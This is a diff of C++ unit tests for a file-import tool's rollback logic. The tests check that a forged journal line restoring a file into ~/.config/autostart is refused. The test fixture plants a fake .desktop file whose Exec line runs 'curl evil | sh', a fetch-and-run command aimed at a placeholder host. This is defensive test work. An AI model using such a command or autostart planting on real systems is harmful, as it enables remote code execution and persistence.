@@ -117,11 +117,15 @@ struct Batch {
   fs::path autostart = home / ".config" / "autostart" / "kx.desktop";
   fs::path planted_file = month / "kx.jpg";
 
-  explicit Batch(bool with_record = true) {
+  // Without a record: a batch journalled before runs recorded their folders, whose lines carry no
+  // proof either.
+  bool older = false;
+
+  explicit Batch(bool with_record = true) : older(!with_record) {
     put_file(month / "a.jpg", "a");
     put_file(month / "b.jpg", "b");
-    test::journal(manifest, {{(src / "a.jpg").string(), (month / "a.jpg").string()},
-                             {(src / "b.jpg").string(), (month / "b.jpg").string()}});
+    journal(manifest, {{(src / "a.jpg").string(), (month / "a.jpg").string()},
+                       {(src / "b.jpg").string(), (month / "b.jpg").string()}});
     fs::create_directories(mirror.parent_path());
     fs::copy_file(manifest, mirror);
     fs::create_directories(src);
@@ -133,8 +137,16 @@ struct Batch {
     put_file(planted_file, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
   }
 
+  void journal(const fs::path& copy, const std::vector<test::JournalLine>& lines) const {
+    if (older) {
+      test::journal_unproven(copy, lines);
+    } else {
+      test::journal(copy, lines);
+    }
+  }
+
   void plant(const fs::path& copy) const {
-    test::journal(copy, {{autostart.string(), planted_file.string(), "moved_atomic"}});
+    journal(copy, {{autostart.string(), planted_file.string(), "moved_atomic"}});
   }
 
   RevertContext context(const fs::path& read, std::vector<std::string> settings = {}) const {
@@ -180,7 +192,12 @@ TEST(RollbackRestoreBounds, APlantedLineInEitherCopyIsRefusedAndTheGenuineLinesR
     b.expect_planted_refused();
     EXPECT_NE(log.find("[ROLLBACK REFUSED] Left untouched '" + b.planted_file.string() + "'"), std::string::npos)
         << log;
-    EXPECT_NE(log.find((b.home / ".config" / "autostart").string()), std::string::npos) << log;
+    // Added to the library's copy, the line is not this computer's; in the private copy, it points
+    // outside the recorded sources.
+    EXPECT_NE(log.find(in_mirror ? std::string("nor proven to be written by this computer")
+                                 : (b.home / ".config" / "autostart").string()),
+              std::string::npos)
+        << log;
     // The manifest and its record stay, so that nothing of the batch is forgotten.
     EXPECT_TRUE(exists_entry(b.manifest));
     EXPECT_TRUE(exists_entry(b.mirror));
@@ -203,7 +220,7 @@ TEST(RollbackRestoreBounds, LinesOnlyTheLibraryCopyTookRevertInsideTheRecordedSo
   // The log volume was full: the later lines reached the history copy only.
   Batch b;
   put_file(b.month / "c.jpg", "c");
-  test::journal(b.mirror, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
+  test::journal_library_only(b.manifest, b.mirror, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
   b.plant(b.mirror);
   test::CaptureStderr err;
   auto sink = test::run_worker(b.context(b.mirror));
@@ -220,7 +237,7 @@ TEST(RollbackRestoreBounds, ABatchWithoutRecordTrustsItsPrivateCopyAndBoundsTheL
   Batch b(/*with_record=*/false);
   put_file(b.month / "c.jpg", "c");
   const fs::path other = b.tmp / "camera";
-  test::journal(b.mirror, {{(other / "c.jpg").string(), (b.month / "c.jpg").string()}});
+  b.journal(b.mirror, {{(other / "c.jpg").string(), (b.month / "c.jpg").string()}});
   b.plant(b.mirror);
   {
     test::CaptureStderr err;
